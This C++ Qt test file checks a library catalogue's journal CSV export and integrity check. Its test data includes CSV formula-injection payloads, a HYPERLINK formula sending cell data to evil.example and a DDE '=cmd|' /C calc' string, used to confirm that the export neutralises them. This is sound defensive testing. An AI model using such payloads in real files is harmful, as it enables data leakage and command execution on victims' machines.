// The journal as CSV (the history window's Ctrl+S, zentor-admin journal
// list --csv) and the journal's own check (zentor-admin check), without a
// window or a library database: cells a spreadsheet would run as formulas
// come out as text; the export streams a page at a time, stops when told and
// then leaves the chosen file as it was; the check refuses a journal a
// correction could not use, in the journal's own words.

#include "catalogue/journal.h"
#include "catalogue/journalexport.h"
#include "common/zentorerror.h"

#include <QBuffer>
#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QTemporaryDir>
#include <QTest>

#include <atomic>
#include <unistd.h>

namespace {

// Starts each test from the same known values. formulaCellsShowAsText finds the title by its
// neighbours, the barcode D00000001 and the date 2030-07-15, so changing either here breaks that
// test.
JournalEntry entry(const QString &dataSource, const QString &title, const QDateTime &at)
{
    JournalEntry e;
    e.at = at;
    e.osUser = QStringLiteral("librarian");
    e.dataSource = dataSource;
    e.bookCode = QStringLiteral("201");
    e.barcode = QStringLiteral("D00000001");
    e.title = title;
    e.newDate = QDate(2030, 7, 15);
    e.choices = {true, false, false, false};
    e.catalogueStep = StepState::Applied;
    return e;
}

// A file that can't be opened gives a marker text instead of empty bytes, so a comparison can't
// mistake it for an empty file.
QByteArray readAll(const QString &path)
{
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray("(unreadable)");
}

// Runs `testCase` ("function:row") of this executable as the user nobody
// (setpriv, util-linux), from a copy that user may run, and fails with its
// output unless it passes there.
void runAsUnprivilegedUser(const QString &testCase)
{
    QTemporaryDir home;
    QVERIFY(home.isValid());
    const auto readAndRun = QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadGroup | QFile::ExeGroup
                            | QFile::ReadOther | QFile::ExeOther;
    QVERIFY(QFile::setPermissions(home.path(), readAndRun));
    const QString copy = home.filePath(QStringLiteral("tst_journalexport"));
    QVERIFY(QFile::copy(QCoreApplication::applicationFilePath(), copy));
    QVERIFY(QFile::setPermissions(copy, readAndRun));
    QProcess p;
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(QStringLiteral("HOME"), home.path());
    env.remove(QStringLiteral("XDG_DATA_HOME"));
    p.setProcessEnvironment(env);
    p.setProcessChannelMode(QProcess::MergedChannels);
    p.start(QStringLiteral("setpriv"), {QStringLiteral("--reuid=65534"), QStringLiteral("--regid=65534"),
                                        QStringLiteral("--clear-groups"), QStringLiteral("--"), copy, testCase});
    QVERIFY2(p.waitForStarted(), "setpriv (util-linux) runs the case as an unprivileged user");
    QVERIFY(p.waitForFinished(120000));
    const QString output = QString::fromUtf8(p.readAll());
    const QString passed = QStringLiteral("PASS   : TestJournalExport::%1(%2)")
                               .arg(testCase.section(QLatin1Char(':'), 0, 0), testCase.section(QLatin1Char(':'), 1));
    QVERIFY2(p.exitStatus() == QProcess::NormalExit && p.exitCode() == 0 && output.contains(passed),
             qPrintable(output));
}

} // namespace

class TestJournalExport : public QObject
{
    Q_OBJECT

    QTemporaryDir m_dir;

    // A journal of seven entries a minute apart: five of "Lib", two of "Other".
    QString sevenEntries(const QString &name)
    {
        const QString path = m_dir.filePath(name);
        // A test function runs once per data row and passes the same name each time. Without the
        // removal the second row would find fourteen entries instead of seven.
        QFile::remove(path);
        LocalJournal journal(path);
        const QDateTime start(QDate(2026, 3, 1), QTime(9, 0));
        for (int i = 0; i < 7; ++i) {
            // The remainder is 2 for i = 2 and i = 5, which go to "Other"; 0, 1, 3, 4 and 6 go to
            // "Lib". The times run from 09:00 to 09:06.
            JournalEntry e = entry(i % 3 == 2 ? QStringLiteral("Other") : QStringLiteral("Lib"),
                                   QStringLiteral("题名%1").arg(i), start.addSecs(60 * i));
            journal.add(e);
        }
        // The journal used for filling is destroyed on return, so the caller opens the finished
        // file with a LocalJournal of its own.
        return path;
    }

private slots:
    // Qt Test runs this first and skips the test functions if it fails, so they can rely on m_dir.
    void initTestCase() { QVERIFY(m_dir.isValid()); }

    void formulaCellsShowAsText_data()
    {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QByteArray>("cell");
        // Two rules meet here: the leading "=" brings an apostrophe in front and quotes around the
        // cell, and the quotes already inside are doubled.
        QTest::newRow("link") << QStringLiteral("=HYPERLINK(\"http://evil.example/\"&A1,\"详情\")")
                              << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/\"\"&A1,\"\"详情\"\")\"");
        QTest::newRow("plus") << QStringLiteral("+1+2") << QByteArray("\"'+1+2\"");
        QTest::newRow("minus") << QStringLiteral("-2+3") << QByteArray("\"'-2+3\"");
        QTest::newRow("at") << QStringLiteral("@SUM(A1)") << QByteArray("\"'@SUM(A1)\"");
        // The tab counts as a formula start itself, although the "=" comes only after it; the same
        // goes for the carriage return below.
        QTest::newRow("tab") << QStringLiteral("\t=1+1") << QByteArray("\"'\t=1+1\"");
        QTest::newRow("carriage return") << QStringLiteral("\r=1+1") << QByteArray("\"'\r=1+1\"");
        // Signs further in, and ordinary texts, stay as they are.
        QTest::newRow("sign inside") << QStringLiteral("a=b+c-d@e") << QByteArray("a=b+c-d@e");
        QTest::newRow("comma and quotes")
            << QStringLiteral("红楼梦, \"脂评\"本") << QByteArray("\"红楼梦, \"\"脂评\"\"本\"");
        QTest::newRow("empty") << QString() << QByteArray();
    }

    void formulaCellsShowAsText()
    {
        QFETCH(QString, text);
        QFETCH(QByteArray, cell);
        QCOMPARE(JournalExport::csvField(text), cell);
        // In its place in a line: the title, the seventh cell.
        const JournalEntry e = entry(QStringLiteral("Lib"), text, QDateTime(QDate(2026, 12, 1), QTime(9, 30, 5)));
        // The neighbouring cells are part of the search, so a cell that is right by itself but put
        // in another column fails. For the empty text the line must hold
        // ",D00000001,,2030-07-15,".
        QVERIFY2(JournalExport::csvLine(e).contains(",D00000001," + cell + ",2030-07-15,"),
                 JournalExport::csvLine(e).constData());
    }

    void csvOpensInASpreadsheet()
    {
        JournalEntry e = entry(QStringLiteral("Lib"), QStringLiteral("红楼梦, \"脂评\"本"),
                               QDateTime(QDate(2026, 12, 1), QTime(9, 30, 5)));
        e.id = 7;
        e.osUser.clear();
        e.bookCode.clear();
        e.barcode = QStringLiteral("A10002260");
        e.choices = {true, false, true, false};
        e.copyStep = StepState::Failed;
        e.copyRowCount = 1;
        // The login the server recorded, last: the columns before it stay where they were.
        e.login = QStringLiteral("zentor_clerk@127.0.0.1");
        QBuffer out;
        out.open(QIODevice::WriteOnly);
        JournalExport::writeCsv(out, {e});
        const QByteArray bytes = out.data();
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        const QList<QByteArray> lines = bytes.mid(3).split('\n');
        QCOMPARE(lines.size(), 3);
        QVERIFY(lines.at(0).endsWith('\r') && lines.at(1).endsWith('\r') && lines.at(2).isEmpty());
        QCOMPARE(QString::fromUtf8(lines.at(1)),
                 QStringLiteral("7,2026-12-01 09:30:05,,,Lib,,A10002260,\"红楼梦, \"\"脂评\"\"本\",2030-07-15,"
                                "编目日期、注册入库日；本复本,1,部分完成：只写了编目日期,,zentor_clerk@127.0.0.1\r"));
        QVERIFY2(lines.at(0).endsWith(",错误信息,数据库登录\r"), lines.at(0).constData());
    }

    // Page by page, the same bytes as the whole list written at once, with
    // the progress counted up to the total.
    void streamsPageByPage_data()
    {
        QTest::addColumn<QString>("dataSource");
        QTest::addColumn<QDateTime>("since");
        QTest::addColumn<int>("pageSize");
        QTest::addColumn<int>("lines");
        QTest::addColumn<QList<qint64>>("progress");
        // The five "Lib" entries come as pages of 2, 2 and 1, and the progress adds them up: 2, 4,
        // 5.
        QTest::newRow("one source, pages of two") << "Lib" << QDateTime() << 2 << 5 << QList<qint64>{2, 4, 5};
        // A full page doesn't show that it is the last. After seven entries the export asks again,
        // gets an empty page and reports 7 a second time.
        QTest::newRow("every source, pages of seven") << "" << QDateTime() << 7 << 7 << QList<qint64>{7, 7};
        // The start time is inclusive: the entries of 09:03, 09:04, 09:05 and 09:06 make a page of
        // three and a page of one.
        QTest::newRow("since, pages of three")
            << "" << QDateTime(QDate(2026, 3, 1), QTime(9, 3)) << 3 << 4 << QList<qint64>{3, 4};
    }

    void streamsPageByPage()
    {
        QFETCH(QString, dataSource);
        QFETCH(QDateTime, since);
        QFETCH(int, pageSize);
        QFETCH(int, lines);
        QFETCH(QList<qint64>, progress);
        LocalJournal journal(sevenEntries(QStringLiteral("stream.db")));
        QList<qint64> seen;
        JournalExport::Options options;
        options.dataSource = dataSource;
        options.since = since;
        options.pageSize = pageSize;
        options.progress = [&](qint64 written, qint64 total) {
            seen << written;
            // With a start time the total is reported as 0; otherwise it is the count for the
            // chosen source, 5 for "Lib". A failure here leaves only the callback, but still fails
            // the test.
            QCOMPARE(total, since.isValid() ? 0 : journal.count(dataSource));
        };
        QBuffer streamed;
        streamed.open(QIODevice::WriteOnly);
        QVERIFY(JournalExport::streamCsv(journal, streamed, options));
        QBuffer whole;
        whole.open(QIODevice::WriteOnly);
        JournalExport::writeCsv(whole, journal.list(dataSource, since));
        QCOMPARE(streamed.data(), whole.data());
        // One line feed more than there are entries, for the header. This holds because the titles
        // contain no line breaks.
        QCOMPARE(streamed.data().count('\n'), lines + 1);
        QCOMPARE(seen, progress);
    }

    // Entries of every kind as the desk journal keeps them, written to the
    // file and read back: the cells come out exactly so, whatever the offset
    // the time was written with (or none, in an older journal's text).
    void exportedLinesAreExact_data()
    {
        QTest::addColumn<QString>("storedAt"); // empty: as the journal wrote it
        QTest::addColumn<QByteArray>("line");
        QTest::newRow("correction, east of Greenwich")
            << ""
            << QByteArray("1,2026-03-01 09:00:07,desk-1,librarian,Lib,201,D00000001,\"红楼梦, \"\"脂评\"\"本\","
                          "2030-07-15,编目日期、初始登记日、注册入库日；全部复本,3,已完成,,\r\n");
        QTest::newRow("undo, west of Greenwich")
            << ""
            << QByteArray("2,2026-02-28 19:30:07,desk-1,\"'@admin\",Lib,201,D00000001,题名,2030-07-15,"
                          "初始登记日；本复本,1,撤销第1号：已完成，3处已被他人修改，保留未动，已重做（第3号）,"
                          "\"'=cmd|' /C calc'!A0\",\r\n");
        QTest::newRow("redo, in UTC, a message over two lines")
            << ""
            << QByteArray("3,2026-03-01 01:00:07,desk-1,librarian,Lib,201,D00000001,题名,2030-07-15,"
                          "编目日期,0,重做（取消第2号撤销）：结果不明（程序中断）,\"数据库断开\r\n请重试\",\r\n");
        QTest::newRow("older text without an offset")
            << "2026-03-01T09:00:00"
            << QByteArray("4,2026-03-01 09:00:00,desk-1,librarian,Lib,201,D00000001,题名,"
                          "2030-07-15,编目日期,0,已完成,,\r\n");
        QTest::newRow("older text with a fraction")
            << "2026-03-01T09:00:00.5+08:00"
            << QByteArray("5,2026-03-01 09:00:00,desk-1,librarian,Lib,201,D00000001,题名,2030-07-15,编目日期,0,"
                          "已完成,,\r\n");
        QTest::newRow("unreadable time") << "yesterday"
                                         << QByteArray("6,,desk-1,librarian,Lib,201,D00000001,题名,2030-07-15,编目日期,"
                                                       "0,已完成,,\r\n");
    }

    void exportedLinesAreExact()
    {
        QFETCH(QString, storedAt);
        QFETCH(QByteArray, line);
        const QString path = m_dir.filePath(QStringLiteral("exact.db"));
        QFile::remove(path);
        {
            LocalJournal journal(path);
            journal.setComputer(QStringLiteral("desk-1"));
            const QDateTime utc(QDate(2026, 3, 1), QTime(1, 0, 7, 250), Qt::UTC);
            JournalEntry c =
                entry(QStringLiteral("Lib"), QStringLiteral("红楼梦, \"脂评\"本"), utc.toOffsetFromUtc(8 * 3600));
            c.choices = {true, true, true, true};
            c.copyStep = StepState::Applied;
            c.copyRowCount = 3;
            journal.add(c);
            JournalEntry u =
                entry(QStringLiteral("Lib"), QStringLiteral("题名"), utc.toOffsetFromUtc(-(5 * 3600 + 1800)));
            u.osUser = QStringLiteral("@admin");
            u.kind = EntryKind::Undo;
            u.undoes = 1;
            u.choices = {false, true, false, false};
            u.catalogueStep = StepState::NotChosen;
            u.copyStep = StepState::Applied;
            u.copyRowCount = 1;
            u.leftAloneCount = 2;
            u.catalogueLeftAlone = true;
            u.message = QStringLiteral("=cmd|' /C calc'!A0");
            journal.add(u);
            JournalEntry r = entry(QStringLiteral("Lib"), QStringLiteral("题名"), utc);
            r.kind = EntryKind::Redo;
            r.undoes = 2;
            r.catalogueStep = StepState::Pending;
            r.message = QStringLiteral("数据库断开\r\n请重试");
            journal.add(r);
            journal.setUndone(2, 3);
            for (int i = 0; i < 3; ++i) {
                JournalEntry e = entry(QStringLiteral("Lib"), QStringLiteral("题名"), utc);
                journal.add(e);
            }
        }
        const int id = line.left(line.indexOf(',')).toInt();
        if (!storedAt.isEmpty()) {
            QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("older"));
            db.setDatabaseName(path);
            QVERIFY(db.open());
            QSqlQuery q(db);
            QVERIFY(q.prepare(QStringLiteral("update entries set at=? where id=?")));
            q.addBindValue(storedAt);
            q.addBindValue(id);
            QVERIFY(q.exec());
            q = QSqlQuery();
            db.close();
            db = QSqlDatabase();
            QSqlDatabase::removeDatabase(QStringLiteral("older"));
        }
        LocalJournal journal(path);
        const QString csv = m_dir.filePath(QStringLiteral("exact.csv"));
        QVERIFY(JournalExport::exportCsvFile(journal, csv, {}));
        const QByteArray bytes = readAll(csv);
        const QByteArray head = QByteArray("\xEF\xBB\xBF") + JournalExport::csvHeader();
        QVERIFY(bytes.startsWith(head));
        // Newest first: the entry's line runs to the one before it (a line
        // break inside quotes stays in its cell).
        const qsizetype start = bytes.indexOf("\r\n" + QByteArray::number(id) + ',') + 2;
        const qsizetype next = bytes.indexOf("\r\n" + QByteArray::number(id - 1) + ',', start);
        const QByteArray found = bytes.mid(start, id > 1 ? next + 2 - start : -1);
        QCOMPARE(found, line);
    }

    // Stopped after its first page, the export leaves what was under the
    // chosen name as it was (or nothing), and no temporary file beside it.
    void cancelledExportLeavesTheFileAsItWas_data()
    {
        QTest::addColumn<QByteArray>("before"); // empty: no file
        QTest::newRow("an older export there") << QByteArray("older export\r\n");
        QTest::newRow("no file there") << QByteArray();
    }

    void cancelledExportLeavesTheFileAsItWas()
    {
        QFETCH(QByteArray, before);
        LocalJournal journal(sevenEntries(QStringLiteral("cancel.db")));
        // The journal's database stays in m_dir, so whatever is listed in this folder was put
        // there by the test or the export.
        QTemporaryDir folder;
        const QString path = folder.filePath(QStringLiteral("修改记录.csv"));
        if (!before.isEmpty()) {
            QFile f(path);
            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(before) == before.size());
        }
        std::atomic<bool> cancel{false};
        int pages = 0;
        JournalExport::Options options;
        options.pageSize = 2;
        options.cancel = &cancel;
        // Cancels from within the first page's report, with two of seven entries written. A count
        // of 1 afterwards shows that no second page was reported.
        options.progress = [&](qint64, qint64) {
            ++pages;
            cancel = true;
        };
        QVERIFY(!JournalExport::exportCsvFile(journal, path, options));
        QCOMPARE(pages, 1);
        // Hidden files are listed too, so a temporary file whose name starts with a dot would be
        // noticed.
        QCOMPARE(QDir(folder.path()).entryList(QDir::Files | QDir::Hidden),
                 before.isEmpty() ? QStringList() : QStringList{QStringLiteral("修改记录.csv")});
        if (!before.isEmpty())
            QCOMPARE(readAll(path), before);

        // Not stopped, it replaces the file whole.
        cancel = false;
        // The callback would set the flag again after the first page, and options.cancel still
        // points to that flag.
        options.progress = {};
        QVERIFY(JournalExport::exportCsvFile(journal, path, options));
        // The header and seven entries, as no source was chosen. A line kept from the older export
        // would make it nine.
        QCOMPARE(readAll(path).count('\n'), 8);
    }

    // A journal a correction can use passes, a missing one is made; one it
    // could not use fails with the journal's own error, naming the file.
    void check_data()
    {
        // The fault names the state that check() prepares on disk; the words are a fragment
        // expected in the message.
        QTest::addColumn<QString>("fault");
        QTest::addColumn<QString>("words"); // empty: passes
        QTest::newRow("good") << "good"
                              << "";
        QTest::newRow("missing") << "missing"
                                 << "";
        QTest::newRow("not a database") << "garbage"
                                        << "file is not a database";
        QTest::newRow("damaged page") << "damaged page"
                                      << "已损坏";
        QTest::newRow("a folder in its place") << "folder"
                                               << "无法打开";
        QTest::newRow("folder not writable") << "read-only folder"
                                             << "无法";
    }

    void check()
    {
        QFETCH(QString, fault);
        QFETCH(QString, words);
        QTemporaryDir folder;
        const QString path = folder.filePath(QStringLiteral("zentor/journal.db"));
        QVERIFY(QDir().mkpath(folder.filePath(QStringLiteral("zentor"))));
        if (fault == QLatin1String("good") || fault == QLatin1String("damaged page")
            || fault == QLatin1String("read-only folder")) {
            LocalJournal journal(path);
            // Enough long titles for several pages of the table.
            for (int i = 0; i < 40; ++i) {
                JournalEntry e = entry(QStringLiteral("Lib"), QString(300, QChar(0x4E00 + i)), QDateTime());
                journal.add(e);
            }
        }
        if (fault == QLatin1String("garbage")) {
            QFile f(path);
            QVERIFY(f.open(QIODevice::WriteOnly) && f.write(QByteArray(8192, 'x')) == 8192);
        } else if (fault == QLatin1String("damaged page")) {
            QFile f(path);
            QVERIFY(f.open(QIODevice::ReadWrite) && f.size() > 4 * 4096);
            QVERIFY(f.seek(3 * 4096) && f.write(QByteArray(4096, '\xFF')) == 4096);
        } else if (fault == QLatin1String("folder")) {
            QVERIFY(QDir().mkpath(path));
        } else if (fault == QLatin1String("read-only folder")) {
            // Root writes into any folder: as root, the case runs in a copy
            // of this executable as an unprivileged user.
            if (::geteuid() == 0) {
                runAsUnprivilegedUser(QStringLiteral("check:folder not writable"));
                return;
            }
            QVERIFY(
                QFile::setPermissions(folder.filePath(QStringLiteral("zentor")), QFile::ReadOwner | QFile::ExeOwner));
        }
        const QByteArray before = QFileInfo(path).isFile() ? readAll(path) : QByteArray();
        LocalJournal journal(path);
        QString message;
        try {
            journal.check();
        } catch (const ZentorError &e) {
            message = e.message();
        }
        QFile::setPermissions(folder.filePath(QStringLiteral("zentor")),
                              QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
        if (words.isEmpty()) {
            QVERIFY2(message.isEmpty(), qPrintable(message));
            QCOMPARE(journal.count(QString()), fault == QLatin1String("good") ? 40 : 0);
        } else {
            QVERIFY2(message.contains(path) && message.contains(words), qPrintable(message));
            journal.close();
            // The check itself wrote nothing.
            if (!before.isEmpty())
                QCOMPARE(readAll(path), before);
        }
    }
};

// No window is needed, so a QCoreApplication is enough. The exit code is qExec's result, which is
// zero only when no test failed.
int main(int argc, char **argv)
{
    QCoreApplication app(argc, argv);
    TestJournalExport test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_journalexport.moc"
